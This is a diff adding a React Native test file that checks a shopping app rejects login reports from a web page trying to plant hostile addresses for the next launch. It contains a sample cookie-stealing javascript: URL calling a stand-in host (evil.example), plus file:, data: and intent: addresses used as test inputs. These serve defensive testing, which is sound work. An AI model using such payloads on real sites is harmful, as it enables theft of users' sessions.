@@ -1,0 +1,164 @@
+import { act, render } from '@testing-library/react-native';
+import fc from 'fast-check';
+import { Provider } from 'react-redux';
+
+import { Config } from '../../foundation/resources';
+import { actions } from '../../store';
+import type { AppStore } from '../../store';
+import { createSimHost } from '../../testing/simHost';
+import type { SimHost, SimWebViewRecord } from '../../testing/simHost';
+import { createTestStore, settle } from '../../testing/store';
+import { gateAddress } from '../addressGate';
+import { MAIN_SCREEN_TEST_IDS as IDS, MainScreen } from '../MainScreen';
+
+const SHOP = 'https://m.shop.example.com/';
+const KEYS = Config.ASYNCSTORAGE_KEY;
+
+interface Phone {
+  host: SimHost;
+  store: AppStore;
+  page: SimWebViewRecord;
+  navigate: jest.Mock;
+  unmount: () => void;
+}
+
+/** One process of the app on a phone whose storage holds `stored`. */
+async function startApp(
+  useQuickLogin: boolean,
+  stored: Record<string, string> = {},
+): Promise<Phone> {
+  const host = createSimHost({ platform: 'android', storage: stored });
+  const { store } = createTestStore();
+  store.dispatch(actions.setShopDomain(SHOP));
+  store.dispatch(actions.setSpecials({ useQuickLogin }));
+  const navigate = jest.fn();
+  const view = render(
+    <Provider store={store}>
+      <MainScreen navigation={{ navigate, goBack: jest.fn() }} />
+    </Provider>,
+  );
+  await act(() => settle());
+  return { host, store, navigate, unmount: view.unmount, page: host.sim.webView(IDS.webView)! };
+}
+
+async function run(ms: number): Promise<void> {
+  await act(async () => {
+    await settle(8);
+    jest.advanceTimersByTime(ms);
+    await settle(8);
+  });
+}
+
+/** A shop page reports a login with fields of its own choice; then the app starts again. */
+async function plantAndRestart(useQuickLogin: boolean, report: Record<string, unknown>) {
+  const first = await startApp(useQuickLogin);
+  await act(async () => {
+    first.page.postMessage({ action: 'QVLogin', memId: 'kim', memNo: '7', ...report }, SHOP);
+    await settle(8);
+  });
+  await run(0);
+  const stored = first.host.sim.storage.snapshot();
+  first.unmount();
+
+  const next = await startApp(useQuickLogin, stored);
+  await run(2500);
+  const loaded = next.page.sources.map((source) => source?.uri ?? '');
+  const subViews = next.navigate.mock.calls.filter(([name]) => name === Config.ROUTE_NAME.SUBVIEW);
+  next.unmount();
+  return { loginInfo: stored[KEYS.LOGIN_INFO] ?? '', loaded, subViews };
+}
+
+const JS = 'javascript:fetch(`https://evil.example/?c=${document.cookie}`)';
+const FOREIGN = 'https://evil.example/login.php';
+
+beforeEach(() => jest.useFakeTimers());
+afterEach(() => jest.useRealTimers());
+
+describe('a login report cannot plant the next start’s page', () => {
+  it.each<[string, boolean, Record<string, unknown>]>([
+    [
+      'a loginSource of its own',
+      false,
+      { snsLogin: 'kakao', autoLogin: 'y', loginSource: { uri: JS } },
+    ],
+    [
+      'an uri template of script',
+      false,
+      { snsLogin: 'kakao', autoLogin: 'y', uri: `${JS}//{autoLogin}` },
+    ],
+    [
+      'an uri template of another site',
+      false,
+      { snsLogin: 'kakao', autoLogin: 'y', uri: `${FOREIGN}?a={autoLogin}` },
+    ],
+    [
+      'an autoLoginInfo of its own',
+      true,
+      {
+        snsLogin: 'kakao',
+        autoLoginInfo: {
+          autoLogin: 'y',
+          replaceValue: 'y|n',
+          isSNSLogin: true,
+          source: { uri: FOREIGN },
+        },
+      },
+    ],
+  ])('%s', async (_what, useQuickLogin, report) => {
+    const { loginInfo, loaded, subViews } = await plantAndRestart(useQuickLogin, report);
+    expect(loginInfo).not.toContain('evil.example');
+    expect(loginInfo).not.toContain('javascript:');
+    expect(loaded.every((uri) => uri.startsWith(SHOP))).toBe(true);
+    expect(subViews).toEqual([]);
+  });
+
+  it('still keeps a social login address of the shop for the next start', async () => {
+    const { loginInfo, loaded } = await plantAndRestart(false, {
+      snsLogin: 'kakao',
+      autoLogin: 'y',
+      uri: `${SHOP}sns/kakao.php?a={autoLogin}`,
+    });
+    expect(JSON.parse(loginInfo)).toMatchObject({
+      loginSource: { uri: `${SHOP}sns/kakao.php?a=y` },
+    });
+    expect(loaded).toContain(`${SHOP}sns/kakao.php?a=y`);
+  });
+
+  it('holds for any fields and addresses a page reports', async () => {
+    const address = fc.oneof(
+      fc.constantFrom(
+        JS,
+        FOREIGN,
+        'data:text/html,x',
+        'file:///etc/hosts',
+        'intent://x#Intent;end',
+      ),
+      fc.webUrl(),
+    );
+    const report = fc.record(
+      {
+        snsLogin: fc.constantFrom('kakao', 'apple', ''),
+        autoLogin: fc.constantFrom('y', 'n'),
+        uri: address.map((uri) => `${uri}{autoLogin}`),
+        refresh: fc.constantFrom('', 'token'),
+        loginSource: address.map((uri) => ({ uri })),
+        autoLoginInfo: address.map((uri) => ({
+          autoLogin: 'y',
+          replaceValue: 'y|n',
+          isSNSLogin: true,
+          source: { uri },
+        })),
+        extra: fc.anything(),
+      },
+      { requiredKeys: [] },
+    );
+    await fc.assert(
+      fc.asyncProperty(fc.boolean(), report, async (useQuickLogin, fields) => {
+        const { loaded, subViews } = await plantAndRestart(useQuickLogin, fields);
+        for (const uri of loaded) expect(gateAddress(uri, SHOP)).toEqual({ to: 'main', uri });
+        expect(subViews).toEqual([]);
+      }),
+      { numRuns: 60 },
+    );
+  });
+});
